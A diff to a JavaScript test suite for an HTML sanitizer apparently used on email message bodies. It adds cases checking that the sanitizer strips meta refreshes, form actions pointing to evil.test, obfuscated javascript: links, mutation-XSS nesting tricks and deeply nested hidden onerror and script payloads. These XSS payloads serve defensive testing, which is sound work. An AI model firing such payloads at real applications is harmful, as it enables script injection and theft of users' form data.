@@ -23,6 +23,12 @@ describe('sanitizeMessageHtml removes', () => {
     ['on* handlers in any case', '<img src="https://a.test/i.png" onerror="alert(1)" ONLOAD="x" onClick="y">', '<img src="https://a.test/i.png">'],
     ['handlers in SVG', '<svg onload="alert(1)"><rect width="2" onmouseover="x"></rect></svg>', '<svg><rect width="2"></rect></svg>'],
     ['a base address', '<base href="https://evil.test/"><a href="x">a</a>', '<a href="x">a</a>'],
+    ['a refresh in the body', '<p>a</p><meta http-equiv="refresh" content="0;url=https://evil.test/">', '<p>a</p>'],
+    [
+      'where an image field would send its form',
+      '<form><input type="image" src="https://a.test/go.png" formaction="https://evil.test" formtarget="_top"></form>',
+      '<form><input type="image" src="https://a.test/go.png"></form>',
+    ],
     [
       'where a form is sent',
       '<form action="https://evil.test/steal" method="post" target="_top"><input name="q"><button formaction="https://evil.test" formmethod="post">Go</button></form>',
@@ -32,6 +38,7 @@ describe('sanitizeMessageHtml removes', () => {
     ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
     ['a javascript: link split by a tab and a line break', '<a href=" &#x09;java&#x0A;script:alert(1)">x</a>', '<a>x</a>'],
     ['a javascript: link led by control characters', '<a href="&#x01;&#x1F;javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['a javascript: link spelled with named references', '<a href="java&NewLine;script&colon;alert(1)">x</a>', '<a>x</a>'],
     ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
     ['a data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', '<a>x</a>'],
     ['a data: page as a picture', '<img src="data:text/html,<script>alert(1)</script>">', '<img>'],
@@ -52,6 +59,13 @@ describe('sanitizeMessageHtml removes', () => {
     expect(body(input)).toBe(expected);
   });
 
+  it('what hides at the bottom of a mail nested far deeper than the call stack reaches, without failing', () => {
+    const depth = 50_000;
+    const output = body(`${'<div>'.repeat(depth)}<x-y><img src="x.png" onerror="alert(1)"><script>alert(2)</script>deep text</x-y>`);
+    expect(output.endsWith(`<img src="x.png">deep text${'</div>'.repeat(depth)}`)).toBe(true);
+    expect(output.split('<div>')).toHaveLength(depth + 1);
+  });
+
   it('refreshes, base addresses and outside style sheets in the head, keeping its styles', () => {
     const output = sanitizeMessageHtml(
       '<html><head><meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/">' +
@@ -69,6 +83,8 @@ describe('sanitizeMessageHtml removes', () => {
       '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
       '<svg><desc><style><img src=x onerror=alert(1)></style></desc></svg>',
       '<table><a href="javascript:x"><tr><td>a</td></tr></a></table>',
+      '<select><template><style><img src=x onerror=alert(1)></style></template></select>',
+      '<table><tr><td><svg><td><style><img src=x onerror=alert(1)></style></td></svg></td></tr></table>',
     ];
     for (const input of tricky) {
       const once = sanitizeMessageHtml(input);
